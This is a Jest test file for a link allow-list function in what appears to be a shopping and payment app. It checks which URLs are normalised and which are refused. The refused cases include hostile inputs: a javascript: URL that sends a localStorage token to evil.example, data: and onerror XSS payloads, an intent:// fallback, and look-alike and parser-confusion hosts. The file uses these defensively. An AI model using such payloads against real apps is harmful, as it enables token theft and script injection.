/*
 * Checks which addresses the link gate returns and which it turns into null, under three rules
 * that differ in the hosts they list and in whether any https host will do. Accepted rows name the
 * exact normal form expected back; refused rows pair an address with a rule that comes close to
 * allowing it, so that one particular check has to stop it. The last test covers the helper that
 * reads a host from a configured address.
 */
import { allowedLink, configuredHost, type LinkRule } from './allowedLink';

const shop: LinkRule = { hosts: ['wildberries.ru'] };
/**
 * Listing a loopback name is what opens plain http for it; the other host here stays https only.
 */
const pay: LinkRule = { hosts: ['yookassa.ru', 'pay.localhost'] };
/**
 * anyHost widens https alone, so http still needs the listed 127.0.0.1.
 */
const anyHttps: LinkRule = { hosts: ['127.0.0.1'], anyHost: true };

describe('allowedLink', () => {
  // Only the scheme and host are lowered and the outer spaces cut. The port stays even when it is
  // the default 443, no slash is added to a bare host, and the path, query and fragment keep their
  // case. Cyrillic is fine in a path, though not in a host.
  it.each([
    [
      'https://www.wildberries.ru/catalog/1/detail.aspx',
      shop,
      'https://www.wildberries.ru/catalog/1/detail.aspx',
    ],
    ['https://wildberries.ru', shop, 'https://wildberries.ru'],
    [
      '  HTTPS://WWW.Wildberries.RU/catalog/1/detail.aspx?x=1#a ',
      shop,
      'https://www.wildberries.ru/catalog/1/detail.aspx?x=1#a',
    ],
    ['https://yookassa.ru:443/checkout?p=1', pay, 'https://yookassa.ru:443/checkout?p=1'],
    // The stand-in's provider on loopback, which this build is configured with.
    [
      'http://pay.localhost:21787/provider/checkout?payment=p1',
      pay,
      'http://pay.localhost:21787/provider/checkout?payment=p1',
    ],
    ['https://cdn.example/pic.webp', anyHttps, 'https://cdn.example/pic.webp'],
    ['http://127.0.0.1:8787/api/app/media/a', anyHttps, 'http://127.0.0.1:8787/api/app/media/a'],
    [
      'https://www.ozon.ru/product/платье-12345/',
      { hosts: ['ozon.ru'] },
      'https://www.ozon.ru/product/платье-12345/',
    ],
  ])('%s is let through', (url, rule, expected) => {
    expect(allowedLink(url, rule)).toBe(expected);
  });

  it.each([
    ['javascript:fetch("//evil.example/?t="+localStorage.token)', pay],
    ['JavaScript://yookassa.ru/%0aalert(1)', pay],
    ['data:text/html,<script>alert(1)</script>', anyHttps],
    ['intent://pay#Intent;scheme=sberpay;S.browser_fallback_url=https%3A%2F%2Fevil.example;end', pay],
    ['tel:+79990000000', anyHttps],
    ['market://details?id=evil', anyHttps],
    ['sberpay://yookassa.ru/pay', pay],
    ['file:///data/data/app/token', anyHttps],
    ['blob:https://yookassa.ru/1', pay],
    // Plain http off loopback, and loopback that this build is not configured with.
    ['http://yookassa.ru/checkout', pay],
    ['http://www.wildberries.ru/catalog/1/detail.aspx', shop],
    ['http://evil.localhost:21787/provider/checkout', pay],
    ['http://localhost/x', anyHttps],
    // Look-alike hosts.
    ['https://evil.example/wildberries.ru/catalog/1/detail.aspx', shop],
    ['https://www.wildberries.ru.evil.example/catalog/1', shop],
    ['https://evilwildberries.ru/catalog/1', shop],
    ['https://wildberries.ru-evil.example/', shop],
    ['https://evilpay.localhost/provider/checkout', pay],
    ['https://yookassa.ru./checkout', pay],
    ['https://xn--yookass-ua.ru/checkout', pay],
    ['https://уookassa.ru/checkout', pay],
    // User info and parser differences.
    ['https://yookassa.ru@evil.example/checkout', pay],
    ['https://evil.example@yookassa.ru/checkout', pay],
    ['https://evil.example\\@yookassa.ru/checkout', pay],
    ['https://evil.example\\.yookassa.ru/', pay],
    ['https://yookassa.ru\t.evil.example/', pay],
    ['https://yookassa.ru%2f@evil.example/', pay],
    ['https://yookassa.ru:80x/', pay],
    ['https://[::ffff:7f00:1]/', anyHttps],
    ['https://www.wildberries.ru/catalog/1/detail.aspx"><img src=x onerror=alert(1)>', shop],
    // Relative addresses and those without a host.
    ['/api/app/account', anyHttps],
    ['//evil.example/x', anyHttps],
    ['www.wildberries.ru/catalog/1/detail.aspx', shop],
    ['https:///catalog/1', anyHttps],
    ['https://', anyHttps],
    ['', anyHttps],
  ])('%s is refused', (url, rule) => {
    expect(allowedLink(url, rule)).toBeNull();
  });

  // The array matters most: turned into text it would read as an allowed address, so the type has
  // to be checked before any conversion.
  it.each([null, undefined, 42, {}, ['https://yookassa.ru']])('a %p that is no text is refused', (value) => {
    expect(allowedLink(value, pay)).toBeNull();
  });

  it('reads the host of a configured address, and nothing from a broken one', () => {
    // The port and path are dropped, leaving a bare host that can go into a rule's list.
    expect(configuredHost('http://127.0.0.1:8787/api')).toBe('127.0.0.1');
    expect(configuredHost('https://CDN.wbbasket.ru')).toBe('cdn.wbbasket.ru');
    // An empty string means no host, and pictureLink filters such entries out before it builds its
    // rule.
    expect(configuredHost('not an address')).toBe('');
  });
});
